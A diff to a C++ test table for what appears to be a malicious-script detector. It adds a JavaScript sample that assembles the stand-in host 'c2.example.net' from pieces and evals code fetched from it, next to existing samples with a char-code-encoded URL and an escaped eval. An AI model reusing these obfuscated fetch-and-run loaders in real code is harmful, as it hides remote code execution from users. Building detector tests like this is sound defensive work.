@@ -60,6 +60,9 @@ TEST_F(TextChain, FindingsReachFilesAndMembersAlike) {
        "const u = String.fromCharCode(104,116,116,112,115,58,47,47,99,50,46,101,120,97,109,112,108,101,46,110,101,116);\n",
        {"hidden-url"}, {"c2.example.net"}},
       {"escape inside a name", "run.js", "window.ev\\x61l(code);\n", {"exec"}, {}},
+      {"name and host from pieces", "boot.js",
+       "var h = 'c2' + '.example.net';\nwindow['ev' + 'al'](await (await fetch('https://' + h)).text());\n",
+       {"exec"}, {"c2.example.net"}},
       {"ordinary script", "build.py", "import os\nprint(os.path.join('a', 'b'))\n", {}, {}},
   };
   for (const auto& c : cases) {
